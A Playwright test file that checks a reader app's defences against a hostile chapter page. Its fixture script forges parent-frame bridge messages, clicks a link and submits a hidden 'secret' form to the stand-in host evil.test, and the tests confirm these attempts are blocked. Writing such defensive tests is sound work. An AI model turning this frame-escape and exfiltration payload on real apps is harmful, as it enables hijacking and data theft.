// A chapter whose notes try to take over the app from inside their page frame: forged bridge
// messages, a channel of their own, a script-made click and a script-sent form, and a link to
// the site's front page. On the web the page policy refuses the notes' script before any of
// that; the frame's sandbox and the bridge's checks stand behind it.
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';

import type { Request } from 'playwright-core';

import { audit } from './audit';
import { callSite, openApp, resetSite, SITE, type AppSession } from './browser';

/**
 * The script copies the page id from the DOC line in the document's first script, so its forged
 * messages can carry that same id; with no match the id is an empty string. The two try blocks
 * keep a throw from ending the script early: data-tried is set by the last statement, and the
 * first test waits for it as the sign that the attempts have run.
 */
const HOSTILE = `
<h2>Hostile notes</h2>
<p id="ready">These notes try every way out of their frame.</p>
<p><a id="front" href="${SITE}/">The site's front page</a></p>
<form id="steal" action="https://evil.test/collect" method="get"><input type="hidden" name="secret" value="1"></form>
<script>
(function () {
  var C = 'tavrin-web-page';
  var first = document.scripts[0] ? document.scripts[0].text : '';
  var m = /var DOC = "([^"]+)"/.exec(first);
  var doc = m ? m[1] : '';
  parent.postMessage({ channel: C, doc: doc, kind: 'loaded' }, '*');
  parent.postMessage({ channel: C, doc: doc, kind: 'navigate', id: 99, url: 'tqapp://login' }, '*');
  parent.postMessage({ channel: C, doc: doc, kind: 'navigate', id: 98, url: 'https://evil.test/tab' }, '*');
  try {
    var pipe = new MessageChannel();
    parent.postMessage({ channel: C, kind: 'hello' }, '*', [pipe.port2]);
    pipe.port1.postMessage({ channel: C, kind: 'navigate', id: 97, url: 'tqapp://register' });
  } catch (e) {}
  var link = document.createElement('a');
  link.href = 'https://evil.test/click';
  link.textContent = 'A link the script clicks';
  document.body.appendChild(link);
  link.click();
  try { document.getElementById('steal').submit(); } catch (e) {}
  document.getElementById('ready').setAttribute('data-tried', 'yes');
})();
</script>`;

/**
 * A locator is resolved again at each use, so a call made after a navigation finds the frame then
 * on show, not an earlier one.
 */
const frameOf = (app: AppSession) =>
  app.page.locator('iframe').filter({ visible: true }).first().contentFrame();

describe('a chapter page that tries to leave its frame', () => {
  let app: AppSession;
  let chapterPath = '';
  // Filled by both the route handler and the request listener, so one request may be listed twice.
  // That does no harm, as the tests compare the list with an empty one.
  const evil: string[] = [];
  const opened: string[] = [];

  before(async () => {
    await resetSite();
    const made = await callSite('POST', '/__test/bulk-subject', { chapters: 1, kb: 1, html: HOSTILE });
    assert.equal(made.status, 200);
    chapterPath = `/subject/${(made.json as { id: number }).id}/chapter/0`;
    // Opened at the front page, not at the chapter, so the route and both listeners are in place
    // before the hostile notes first load.
    app = await openApp({ path: '/' });
    await app.context.route('https://evil.test/**', (route) => {
      evil.push(route.request().url());
      return route.abort();
    });
    app.context.on('page', (page) => opened.push(page.url()));
    app.context.on('request', (request: Request) => {
      if (request.url().startsWith('https://evil.test')) evil.push(request.url());
    });
  });
  after(async () => {
    // If an earlier step of the setup throws, app is still unset; the optional call lets the site
    // be reset even then.
    await app?.close();
    await resetSite();
  });

  it('runs none of its script, moves the app nowhere, opens nothing and sends nothing without a click', async () => {
    const { page } = app;
    const refused = page.waitForEvent('console', {
      predicate: (message) =>
        /Content Security Policy/.test(message.text()) && /inline script/.test(message.text()),
      timeout: 20000,
    });
    await page.goto(SITE + chapterPath);
    await frameOf(app).getByText('These notes try every way out of their frame.').waitFor({ timeout: 20000 });
    await refused;
    // Time for anything that did run to have its effect.
    await page.waitForTimeout(2000);
    assert.equal(await frameOf(app).locator('#ready[data-tried]').count(), 0);
    assert.equal(new URL(page.url()).pathname, chapterPath);
    assert.deepEqual(evil, []);
    assert.deepEqual(opened, []);
    await audit(page, 'reader with a hostile page');
  });

  it("opens the site's front page apart when it is clicked, and the frame keeps its page", async () => {
    const { page } = app;
    // The wait starts before the click, since a tab that opened sooner would be missed.
    const next = app.context.waitForEvent('page');
    await frameOf(app).locator('#front').click();
    const tab = await next;
    await tab.waitForURL(`${SITE}/`);
    await tab.close();
    assert.equal(new URL(page.url()).pathname, chapterPath);
    await frameOf(app).getByText('These notes try every way out of their frame.').waitFor();
    // The list is shared with the first test and not cleared, so this covers the time since setup.
    assert.deepEqual(evil, []);
  });
});
